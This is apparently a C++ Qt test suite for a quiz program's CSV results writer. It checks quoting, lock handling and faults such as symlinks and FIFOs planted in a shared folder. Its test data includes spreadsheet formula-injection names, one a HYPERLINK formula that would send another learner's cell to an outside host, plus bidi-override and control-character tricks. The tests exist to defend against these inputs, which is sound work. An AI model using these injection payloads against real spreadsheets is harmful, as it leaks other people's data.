#include "csv.h"
#include "files.h"
#include "fixture.h"
#include "resultsfile.h"
#include "resultsrecord.h"
#include "testrun.h"

#include <QLockFile>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QtTest>

#include <grp.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <csignal>
#include <ctime>
#include <vector>

using namespace std::chrono_literals;

namespace {

// With the control question: slots 0..3 hold the questions 3 (the control
// question), 2, 1, 0, and question 1 shows its choices in the order 1, 2, 4, 3.
// Without it: slots 0..2 hold the questions 2, 1, 0, and question 1 shows the same.
// The first choice of every question is the correct one.
const QList<double> Arrangement = {0.1, 0, 0.001, 0, 0};

Test smallTest(QChar control = u'1', const QString &title = u"Малък тест"_s)
{
    Test test = numbered(3, switches(u'0', control));
    QStringList rows = test.settings.rows();
    rows[3] = title;
    test.settings = Settings(rows);
    return test;
}

// Chooses the option given for each slot in turn, -1 for none, and grades.
TestRun graded(const Test &test, const QList<int> &options)
{
    TestRun run(test, givenDraws(Arrangement));
    for (const int option : options) {
        if (option >= 0)
            run.recordChoice(option);
        run.moveSlot(+1);
    }
    run.grade();
    return run;
}

// The message of a failed append, empty for none: compared, it shows what failed.
QString failureMessage(const std::optional<ResultsFile::Failure> &failure)
{
    return failure ? failure->message() : QString();
}

enum Setup {
    MissingFolder,
    ReadOnlyFolder,
    ReadOnlyFile,
    FolderInPlace,
    LockHeld,
    // Put there by someone who can write the shared folder: a link would lead
    // the lines elsewhere or make a file there, a FIFO would hold the program
    // for ever, a device would give a lock without end.
    LinkToDevice,
    DanglingLink,
    FifoInPlace,
    FifoAsLock,
    DeviceAsLock,
};

// The effective user and groups while alive: root writes wherever it likes,
// so a test of what a learner cannot write runs as nobody.
class AsLearner
{
public:
    AsLearner() : m_wasRoot(::geteuid() == 0)
    {
        if (!m_wasRoot)
            return;
        m_groups.resize(::getgroups(0, nullptr));
        if (::getgroups(int(m_groups.size()), m_groups.data()) < 0 ||
            ::setgroups(0, nullptr) != 0 || ::setegid(Nobody) != 0 || ::seteuid(Nobody) != 0)
            qFatal("cannot become nobody");
    }
    ~AsLearner()
    {
        if (m_wasRoot && (::seteuid(0) != 0 || ::setegid(0) != 0 ||
                          ::setgroups(m_groups.size(), m_groups.data()) != 0))
            qFatal("cannot become root again");
    }

private:
    static constexpr uid_t Nobody = 65534;
    bool m_wasRoot;
    std::vector<gid_t> m_groups;
};

} // namespace

// A graded run as a line of CSV, and the results file it is appended to.
class tst_Results : public QObject
{
    Q_OBJECT

private slots:
    void fields_data();
    void fields();
    void bankQuestionsNamed();
    void dateTimeAsSpreadsheetsReadIt();
    void csvLine_data();
    void csvLine();
    void formulasReadAsTextInCalc();
    void namesShowAsTyped_data();
    void namesShowAsTyped();
    void recordsReadBackAsWritten_data();
    void recordsReadBackAsWritten();
    void readerRefusesWhatIsNotCsv_data();
    void readerRefusesWhatIsNotCsv();

    void appendsAfterWhatIsThere();
    void closesARecordLeftOpen_data();
    void closesARecordLeftOpen();
    void lineCutShortIsTakenBack();
    void appendsOnlyToItsOwnForm_data();
    void appendsOnlyToItsOwnForm();
    void faults_data();
    void faults();
};

void tst_Results::fields_data()
{
    QTest::addColumn<QChar>("control");
    QTest::addColumn<QList<int>>("options");
    QTest::addColumn<QStringList>("score");   // right, total, percent, verdict
    QTest::addColumn<QStringList>("answers"); // per question, in the author's order
    QTest::addColumn<QString>("rights");      // per question, 1 or 0

    // Question 1 shows its choices in another order than written: the
    // answer is named as the author wrote it, whatever the learner was shown.
    QTest::newRow("one left out, one wrong: the author's letters")
        << QChar(u'1') << QList<int>{0, -1, 3, 0}
        << QStringList{u"2"_s, u"4"_s, u"50"_s, u"Partly!"_s}
        << QStringList{u"A"_s, u"C"_s, QString(), u"A"_s} << u"1001"_s;
    QTest::newRow("all right, the control question alike")
        << QChar(u'1') << QList<int>{0, 0, 0, 0}
        << QStringList{u"4"_s, u"4"_s, u"100"_s, u"Check - yes"_s}
        << QStringList{u"A"_s, u"A"_s, u"A"_s, u"A"_s} << u"1111"_s;
    QTest::newRow("the control question answered otherwise")
        << QChar(u'1') << QList<int>{1, 0, 0, 0}
        << QStringList{u"3"_s, u"4"_s, u"75"_s, u"Probably!"_s}
        << QStringList{u"A"_s, u"A"_s, u"A"_s, u"B"_s} << u"1110"_s;
    QTest::newRow("no control question, no verdict shown")
        << QChar(u'0') << QList<int>{0, 1, -1} << QStringList{u"1"_s, u"3"_s, u"33"_s, QString()}
        << QStringList{QString(), u"B"_s, u"A"_s} << u"001"_s;
}

void tst_Results::fields()
{
    QFETCH(QChar, control);
    QFETCH(QList<int>, options);
    QFETCH(QStringList, score);
    QFETCH(QStringList, answers);
    QFETCH(QString, rights);

    const TestRun run = graded(smallTest(control), options);
    const ResultsRecord record(run, u"Иван Петров"_s,
                               {u"/училище/тест/questions.gift"_s, u"5eed1e55"_s});
    const QStringList fields = record.fields();
    QCOMPARE(fields.mid(2, 4), (QStringList{u"Иван Петров"_s, u"Малък тест"_s,
                                            u"/училище/тест/questions.gift"_s, u"5eed1e55"_s}));
    QCOMPARE(fields.mid(6, 4), score);
    // Each question: its number, its name, the answer and whether it was
    // right; the control question repeats question 1.
    QStringList questions;
    for (qsizetype q = 0; q < answers.size(); ++q) {
        const bool isControl = control == u'1' && q == answers.size() - 1;
        questions +=
            {QString::number(isControl ? 1 : q + 1), QString(), answers[q], rights.mid(q, 1)};
    }
    QCOMPARE(fields.mid(10), questions);

    QStringList header = {u"Date and time"_s, u"UTC offset"_s,   u"Name"_s,  u"Test"_s,
                          u"Test file"_s,     u"Test version"_s, u"Right"_s, u"Questions"_s,
                          u"Percent"_s,       u"Verdict"_s};
    const qsizetype ordinary = answers.size() - (control == u'1' ? 1 : 0);
    for (qsizetype q = 1; q <= ordinary; ++q)
        header += {u"Question %1"_s.arg(q), u"Question %1 name"_s.arg(q), u"Answer %1"_s.arg(q),
                   u"Right %1"_s.arg(q)};
    if (control == u'1')
        header += {u"Control question"_s, u"Control question name"_s, u"Control answer"_s,
                   u"Control right"_s};
    QCOMPARE(record.headerFields(), header);
    QCOMPARE(fields.size(), header.size());
}

// A bank's questions are named by their number in the file and their name,
// whichever a learner is asked.
void tst_Results::bankQuestionsNamed()
{
    Test bank = smallTest(u'0');
    for (int q = 0; q < 3; ++q) {
        bank.questions[q].number = 10 * (q + 1);
        bank.questions[q].name = u"Име %1"_s.arg(q);
    }
    const QStringList fields = ResultsRecord(graded(bank, {0, 0, 0}), u"А"_s, {}).fields().mid(10);
    QCOMPARE(fields, (QStringList{u"10"_s, u"Име 0"_s, u"A"_s, u"1"_s, u"20"_s, u"Име 1"_s, u"A"_s,
                                  u"1"_s, u"30"_s, u"Име 2"_s, u"A"_s, u"1"_s}));
}

void tst_Results::dateTimeAsSpreadsheetsReadIt()
{
    // A teacher's machines may be set to any zone; the field beside says which.
    const QByteArray zone = qgetenv("TZ");
    qputenv("TZ", "Europe/Sofia");
    ::tzset();
    const TestRun run = graded(smallTest(), {0, 0, 0, 0});
    const QStringList written = ResultsRecord(run, u"А"_s, {}).fields().first(2);
    const qint64 gradedAt = run.gradedAt().toSecsSinceEpoch();
    qputenv("TZ", zone);
    ::tzset();

    static const QRegularExpression local(uR"(^\d{4}-\d\d-\d\d \d\d:\d\d:\d\d$)"_s);
    QVERIFY2(local.match(written[0]).hasMatch(), qPrintable(written[0]));
    QVERIFY2(written[1] == u"UTC+02:00" || written[1] == u"UTC+03:00", qPrintable(written[1]));
    const QDateTime read = QDateTime::fromString(
        QString(written[0]).replace(u' ', u'T') + written[1].mid(3), Qt::ISODate);
    QCOMPARE(read.toSecsSinceEpoch(), gradedAt);
}

void tst_Results::csvLine_data()
{
    QTest::addColumn<QStringList>("fields");
    QTest::addColumn<QByteArray>("line");

    QTest::newRow("bare") << QStringList{u"a"_s, u"b c"_s, u""_s} << QByteArray("a,b c,\r\n");
    QTest::newRow("blanks kept, not quoted")
        << QStringList{u" a "_s, u"b"_s} << QByteArray(" a ,b\r\n");
    QTest::newRow("a comma") << QStringList{u"Петров, Иван"_s}
                             << u"\"Петров, Иван\"\r\n"_s.toUtf8();
    // Calc's import splits at them too, unless told otherwise.
    QTest::newRow("a semicolon and a tab") << QStringList{u"Дроби; част 1"_s, u"a\tb"_s}
                                           << u"\"Дроби; част 1\",\"a\tb\"\r\n"_s.toUtf8();
    QTest::newRow("quotes doubled") << QStringList{u"Иван \"Ванката\""_s, u"\""_s}
                                    << u"\"Иван \"\"Ванката\"\"\",\"\"\"\"\r\n"_s.toUtf8();
    QTest::newRow("line breaks") << QStringList{u"a\nb"_s, u"c\r\nd"_s, u"e\rf"_s}
                                 << QByteArray("\"a\nb\",\"c\r\nd\",\"e\rf\"\r\n");
    QTest::newRow("Cyrillic, as UTF-8")
        << QStringList{u"Ъъ"_s} << QByteArray("\xD0\xAA\xD1\x8A\r\n");
    QTest::newRow("one empty field") << QStringList{QString()} << QByteArray("\r\n");
    QTest::newRow("what starts a formula, after an apostrophe")
        << QStringList{u"=1+1"_s, u"+7*2"_s, u"-A1"_s, u"@A1"_s, u"\t=1"_s, u"\r=1"_s}
        << QByteArray("'=1+1,'+7*2,'-A1,'@A1,\"'\t=1\",\"'\r=1\"\r\n");
    // A number's sign makes no formula: a numerical answer, a discrimination.
    QTest::newRow("a number with its sign, as it stands")
        << QStringList{u"-2"_s, u"+7"_s, u"-0.393"_s, u"-2.5e3"_s}
        << QByteArray("-2,+7,-0.393,'-2.5e3\r\n");
    QTest::newRow("the same inside, as it stands")
        << QStringList{u"a=1"_s, u" =1"_s, u"'=1"_s, u"1-2"_s} << QByteArray("a=1, =1,'=1,1-2\r\n");
}

void tst_Results::csvLine()
{
    QFETCH(QStringList, fields);
    QFETCH(QByteArray, line);
    QCOMPARE(ResultsRecord::csvLine(fields), line);
}

// Names that a spreadsheet opened without its import dialog would take for
// formulas, one of them a link that carries another learner's cell away: as
// LibreOffice Calc read the line written for them, each cell is text.
void tst_Results::formulasReadAsTextInCalc()
{
    const QStringList names = {
        u"=1+1"_s,      u"=HYPERLINK(\"https://example.org/?\"&A2;\"Мария\")"_s,
        u"+2+3"_s,      u"-2+3"_s,
        u"@SUM(1;2)"_s, u"Иван"_s};
    const QString calc = QStringLiteral(CALC);
    QCOMPARE(ResultsRecord::csvLine(names), readFile(calc + u"/names.csv"_s));
    const std::optional<QList<QStringList>> read =
        parseCsv(readFile(calc + u"/names-in-calc.csv"_s).replace("\n", "\r\n"));
    QVERIFY(read && read->size() == 1);
    QStringList shown;
    for (const QString &name : names)
        shown.append(name == u"Иван"_s ? name : u'\'' + name);
    QCOMPARE(read->first(), shown);
}

void tst_Results::namesShowAsTyped_data()
{
    QTest::addColumn<QString>("typed");
    QTest::addColumn<QString>("name"); // in the results and on the review

    QTest::newRow("controls") << u"Ив\0а\x1B[31mн\b\x7F"_s << u"Ива[31mн"_s;
    QTest::newRow("an override that turns the name")
        << u"\u202EИван\u202C Петров"_s << u"Иван Петров"_s;
    QTest::newRow("isolates and marks") << u"\u2067Иван\u2069\u200F"_s << u"Иван"_s;
    QTest::newRow("invisible characters") << u"И\u200Bван\uFEFF\u00AD"_s << u"Иван"_s;
    QTest::newRow("a tab and line breaks as blanks") << u"\tИван\nПетров\r\n"_s << u"Иван Петров"_s;
    QTest::newRow("accents kept") << u"Йо\u0301рдан"_s << u"Йо\u0301рдан"_s;
    QTest::newRow("nothing but controls") << u"\u202E\0\u200B"_s << QString();
}

void tst_Results::namesShowAsTyped()
{
    QFETCH(QString, typed);
    QFETCH(QString, name);

    const ResultsRecord record(graded(smallTest(), {0, -1, 3, 0}), typed, {});
    QCOMPARE(record.fields().value(ResultsRecord::Field::Learner), name);
}

void tst_Results::recordsReadBackAsWritten_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("title");
    QTest::addColumn<QString>("testFile");

    QTest::newRow("plain") << u"Мария"_s << u"Малък тест"_s << QString();
    QTest::newRow("commas") << u"Петрова, Мария"_s << u"Тест 1, част 2"_s << u"/a,b/q.gift"_s;
    QTest::newRow("quotes") << u"\"Мими\""_s << u"Тест „Триъгълници“ и \"кавички\""_s
                            << u"/\"/q.gift"_s;
    QTest::newRow("line breaks") << u"Мария Иванова"_s << u"Ред 1\r\nРед 2"_s
                                 << u"/нов\nред/questions.gift"_s;
    QTest::newRow("all at once") << u"\",,\"\""_s << u",,\"\"\r\r\n\n"_s << u"\""_s;
}

void tst_Results::recordsReadBackAsWritten()
{
    QFETCH(QString, name);
    QFETCH(QString, title);
    QFETCH(QString, testFile);

    const TestRun run = graded(smallTest(u'1', title), {0, -1, 3, 0});
    const ResultsRecord record(run, name, {testFile, u"00000000"_s});
    const std::optional<QList<QStringList>> table =
        parseResultsFile(record.headerLine() + record.line());
    QVERIFY(table);
    QCOMPARE(*table, (QList<QStringList>{record.headerFields(), record.fields()}));
    QCOMPARE(table->at(1).mid(2, 3), (QStringList{name, title, testFile}));
}

// The reader the tests trust to find a broken file must refuse one.
void tst_Results::readerRefusesWhatIsNotCsv_data()
{
    QTest::addColumn<QByteArray>("text");

    QTest::newRow("record not ended") << QByteArray("a,b\r\nc,d");
    QTest::newRow("quote not closed") << QByteArray("a,\"b\r\n");
    QTest::newRow("bare line feed") << QByteArray("a\nb\r\n");
    QTest::newRow("bare carriage return") << QByteArray("a\rb\r\n");
    QTest::newRow("quote in a bare field") << QByteArray("a\"b\r\n");
    QTest::newRow("text after a closing quote") << QByteArray("\"a\"b\r\n");
    QTest::newRow("ends after a comma") << QByteArray("a,");
    QTest::newRow("not UTF-8") << QByteArray("\xC0\xAF\r\n");
}

void tst_Results::readerRefusesWhatIsNotCsv()
{
    QFETCH(QByteArray, text);
    QVERIFY(!parseCsv(text));
}

void tst_Results::appendsAfterWhatIsThere()
{
    const QTemporaryDir folder;
    const QString path = folder.filePath(u"резултати.csv"_s);
    const ResultsFile file(path);

    QCOMPARE(failureMessage(file.append("H\r\n", "1\r\n")), QString());
    QCOMPARE(readFile(path), QByteArray("H\r\n1\r\n"));
    // The header goes only into a new file; nothing there is ever rewritten.
    QCOMPARE(failureMessage(file.append("H\r\n", "2\r\n")), QString());
    QCOMPARE(readFile(path), QByteArray("H\r\n1\r\n2\r\n"));
    // A file made empty by hand is new again.
    QVERIFY(writeFile(path, {}));
    QCOMPARE(failureMessage(file.append("H\r\n", "3\r\n")), QString());
    QCOMPARE(readFile(path), QByteArray("H\r\n3\r\n"));
    // The lock goes with the writer.
    QVERIFY(!QFile::exists(path + u".lock"_s));
}

// What a writer killed in the middle of its record leaves, on a folder where a
// write can be cut short: the next writer closes the record and adds its own
// whole, and what was there stays as it was.
void tst_Results::closesARecordLeftOpen_data()
{
    QTest::addColumn<QByteArray>("left");
    QTest::addColumn<int>("cut"); // bytes of a half-written character taken off

    QTest::newRow("cut in a bare field") << QByteArray("H,I\r\n2026-12-12,Ива") << 0;
    QTest::newRow("cut after a comma") << QByteArray("H,I\r\nа,") << 0;
    QTest::newRow("cut in a quoted field") << QByteArray("H,I\r\nа,\"Петрова, Ма") << 0;
    QTest::newRow("cut in a quoted line break") << QByteArray("H,I\r\nа,\"Ред 1\r") << 0;
    QTest::newRow("cut after a doubled quote") << QByteArray("H,I\r\nа,\"Мими \"\"") << 0;
    QTest::newRow("cut after a closing quote") << QByteArray("H,I\r\nа,\"Мими\"") << 0;
    QTest::newRow("cut between CR and LF") << QByteArray("H,I\r\nа,б\r") << 0;
    QTest::newRow("cut in a letter of two bytes") << QByteArray("H,I\r\nа,Ив\xD0") << 1;
    QTest::newRow("cut in a quote of three bytes, quoted")
        << QByteArray("H,I\r\nа,\"Ми, \xE2\x80") << 2;
    QTest::newRow("cut in a sign of four bytes") << QByteArray("H,I\r\nа,\xF0\x9F\x98") << 3;
}

void tst_Results::closesARecordLeftOpen()
{
    QFETCH(QByteArray, left);
    QFETCH(int, cut);

    const QTemporaryDir folder;
    const QString path = folder.filePath(u"results.csv"_s);
    QVERIFY(writeFile(path, left));
    const QByteArray line = ResultsRecord::csvLine({u"Иван, \"Ванката\""_s, u"2"_s});
    QCOMPARE(failureMessage(ResultsFile(path).append("H,I\r\n", line)), QString());

    const QByteArray written = readFile(path);
    QVERIFY(written.startsWith(left.chopped(cut)));
    QVERIFY(written.sliced(left.size() - cut).isValidUtf8());
    QVERIFY(written.endsWith(line));
    const std::optional<QList<QStringList>> table = parseCsv(written);
    QVERIFY2(table, written.constData());
    QCOMPARE(table->last(), (QStringList{u"Иван, \"Ванката\""_s, u"2"_s}));
}

void tst_Results::lineCutShortIsTakenBack()
{
    const QTemporaryDir folder;
    const QString path = folder.filePath(u"results.csv"_s);
    // Longer than the lock file, which the limit below must let through.
    const QByteArray before = "H\r\n" + QByteArray(300, '1') + "\r\n";
    QVERIFY(writeFile(path, before));

    // A limit on the size of files stands in for a disk that fills up in the
    // middle of a line: the write stops ten bytes in.
    rlimit limit = {};
    QVERIFY(::getrlimit(RLIMIT_FSIZE, &limit) == 0);
    const rlimit small = {rlim_t(before.size() + 10), limit.rlim_max};
    const auto handler = std::signal(SIGXFSZ, SIG_IGN);
    QVERIFY(::setrlimit(RLIMIT_FSIZE, &small) == 0);
    const std::optional<ResultsFile::Failure> failure =
        ResultsFile(path).append("H\r\n", QByteArray(100, 'x') + "\r\n");
    QVERIFY(::setrlimit(RLIMIT_FSIZE, &limit) == 0);
    std::signal(SIGXFSZ, handler);

    QVERIFY(failure);
    QCOMPARE(failure->path, path);
    QCOMPARE(readFile(path), before);
}

// A file of another form, an earlier version's or another test's, is left as
// it is, and a new file beside it proposed: the same for every learner of a
// class, so that their lines land together again.
void tst_Results::appendsOnlyToItsOwnForm_data()
{
    QTest::addColumn<QByteArray>("there");  // in results.csv
    QTest::addColumn<QByteArray>("second"); // in "results (2).csv", null for none
    QTest::addColumn<QString>("proposed");

    const QByteArray ours = "\xEF\xBB\xBFH,I\r\n1,2\r\n";
    QTest::newRow("an earlier version's file")
        << QByteArray("H,Q1\r\n1,A\r\n") << QByteArray() << u"results (2).csv"_s;
    QTest::newRow("another test's header")
        << QByteArray("\xEF\xBB\xBFH,I,J\r\n") << QByteArray() << u"results (2).csv"_s;
    QTest::newRow("the header without its byte order mark")
        << QByteArray("H,I\r\n") << QByteArray() << u"results (2).csv"_s;
    QTest::newRow("a header cut short")
        << QByteArray("\xEF\xBB\xBFH,") << QByteArray() << u"results (2).csv"_s;
    QTest::newRow("the second file holds this form")
        << QByteArray("H\r\n") << ours << u"results (2).csv"_s;
    QTest::newRow("the second file holds another")
        << QByteArray("H\r\n") << QByteArray("H\r\n") << u"results (3).csv"_s;
}

void tst_Results::appendsOnlyToItsOwnForm()
{
    QFETCH(QByteArray, there);
    QFETCH(QByteArray, second);
    QFETCH(QString, proposed);

    const QTemporaryDir folder;
    const QString path = folder.filePath(u"results.csv"_s);
    QVERIFY(writeFile(path, there));
    if (!second.isNull())
        QVERIFY(writeFile(folder.filePath(u"results (2).csv"_s), second));
    const QByteArray header = "\xEF\xBB\xBFH,I\r\n";
    const ResultsFile file(path);

    const std::optional<ResultsFile::Failure> failure = file.append(header, "3,4\r\n");
    QVERIFY(failure);
    QCOMPARE(failure->fault, ResultsFile::Fault::OtherForm);
    QCOMPARE(failure->path, path);
    QCOMPARE(failure->detail, folder.filePath(proposed));
    QVERIFY2(failure->message().contains(folder.filePath(proposed)),
             qPrintable(failure->message()));
    QCOMPARE(readFile(path), there);
    // --check tells it beforehand.
    const std::optional<ResultsFile::Failure> check = file.writableFault(header);
    QVERIFY(check);
    QCOMPARE(check->fault, ResultsFile::Fault::OtherForm);
    QCOMPARE(check->detail, failure->detail);

    // The file proposed takes the line.
    QCOMPARE(failureMessage(ResultsFile(failure->detail).append(header, "3,4\r\n")), QString());
    const QByteArray proposedFile = readFile(failure->detail);
    QVERIFY(proposedFile.startsWith(header));
    QVERIFY(proposedFile.endsWith("3,4\r\n"));
}

void tst_Results::faults_data()
{
    QTest::addColumn<int>("setup");
    QTest::addColumn<QString>("file"); // in the test's folder
    QTest::addColumn<ResultsFile::Fault>("fault");
    QTest::addColumn<QString>("where"); // in the test's folder
    QTest::addColumn<bool>("foreseen"); // whether writableFault finds it beforehand

    QTest::newRow("no such folder") << int(MissingFolder) << u"няма/results.csv"_s
                                    << ResultsFile::Fault::NoFolder << u"няма"_s << true;
    QTest::newRow("a folder the learner cannot write")
        << int(ReadOnlyFolder) << u"заключена/results.csv"_s << ResultsFile::Fault::NoPermission
        << u"заключена"_s << true;
    QTest::newRow("a file the learner cannot write")
        << int(ReadOnlyFile) << u"results.csv"_s << ResultsFile::Fault::NoPermission
        << u"results.csv"_s << true;
    QTest::newRow("a folder where the file should be")
        << int(FolderInPlace) << u"results.csv"_s << ResultsFile::Fault::Other << u"results.csv"_s
        << true;
    QTest::newRow("lock held too long")
        << int(LockHeld) << u"results.csv"_s << ResultsFile::Fault::LockTimeout << u"results.csv"_s
        << false;
    const auto notAFile = ResultsFile::Fault::NotAFile;
    const QString lock = u"results.csv.lock"_s;
    QTest::newRow("a link to a device as the file")
        << int(LinkToDevice) << u"results.csv"_s << notAFile << u"results.csv"_s << true;
    QTest::newRow("a link to nothing as the file")
        << int(DanglingLink) << u"results.csv"_s << notAFile << u"results.csv"_s << true;
    QTest::newRow("a FIFO as the file")
        << int(FifoInPlace) << u"results.csv"_s << notAFile << u"results.csv"_s << true;
    QTest::newRow("a FIFO as the lock")
        << int(FifoAsLock) << u"results.csv"_s << notAFile << lock << true;
    QTest::newRow("a link to an endless device as the lock")
        << int(DeviceAsLock) << u"results.csv"_s << notAFile << lock << true;
}

void tst_Results::faults()
{
    QFETCH(int, setup);
    QFETCH(QString, file);
    QFETCH(ResultsFile::Fault, fault);
    QFETCH(QString, where);
    QFETCH(bool, foreseen);

    QTemporaryDir folder;
    // Open to every learner, as a shared folder is.
    QVERIFY(::chmod(QFile::encodeName(folder.path()).constData(), 0777) == 0);
    const QString path = folder.filePath(file);
    const QByteArray before = "H\r\n1\r\n";
    QLockFile holder(path + u".lock"_s);
    switch (Setup(setup)) {
    case MissingFolder:
        break;
    case ReadOnlyFolder:
        QVERIFY(QDir(folder.path())
                    .mkdir(u"заключена"_s, QFile::ReadOwner | QFile::ExeOwner | QFile::ReadOther |
                                               QFile::ExeOther));
        break;
    case ReadOnlyFile:
        QVERIFY(writeFile(path, before));
        QVERIFY(QFile::setPermissions(path, QFile::ReadOwner | QFile::ReadOther));
        break;
    case FolderInPlace:
        QVERIFY(QDir(folder.path()).mkdir(file));
        break;
    case LockHeld:
        QVERIFY(writeFile(path, before));
        QVERIFY(QFile::setPermissions(path, QFile::ReadOwner | QFile::WriteOwner |
                                                QFile::ReadOther | QFile::WriteOther));
        QVERIFY(holder.lock());
        break;
    case LinkToDevice:
        QVERIFY(QFile::link(u"/dev/full"_s, path));
        break;
    case DanglingLink:
        QVERIFY(QFile::link(folder.filePath(u"elsewhere.csv"_s), path));
        break;
    case FifoInPlace:
        QCOMPARE(::mkfifo(QFile::encodeName(path).constData(), 0666), 0);
        QVERIFY(::chmod(QFile::encodeName(path).constData(), 0666) == 0);
        break;
    case FifoAsLock:
        QVERIFY(writeFile(path, before));
        QCOMPARE(::mkfifo(QFile::encodeName(path + u".lock"_s).constData(), 0666), 0);
        break;
    case DeviceAsLock:
        QVERIFY(writeFile(path, before));
        QVERIFY(QFile::link(u"/dev/zero"_s, path + u".lock"_s));
        break;
    }

    const AsLearner learner;
    const ResultsFile results(path, 300ms);
    const std::optional<ResultsFile::Failure> failure = results.append("H\r\n", "2\r\n");
    QVERIFY(failure);
    QCOMPARE(failure->fault, fault);
    QCOMPARE(failure->path, folder.filePath(where));
    // The message names the place, as the learner can find it.
    QVERIFY2(failure->message().contains(folder.filePath(where)), qPrintable(failure->message()));
    if (setup == ReadOnlyFile || setup == LockHeld || setup == FifoAsLock || setup == DeviceAsLock)
        QCOMPARE(readFile(path), before);
    QVERIFY(!QFile::exists(folder.filePath(u"elsewhere.csv"_s)));

    const std::optional<ResultsFile::Failure> check = results.writableFault("H\r\n");
    QCOMPARE(bool(check), foreseen);
    if (check) {
        QCOMPARE(check->fault, fault);
        QCOMPARE(check->path, failure->path);
    }
}

QTEST_GUILESS_MAIN(tst_Results)
#include "tst_results.moc"
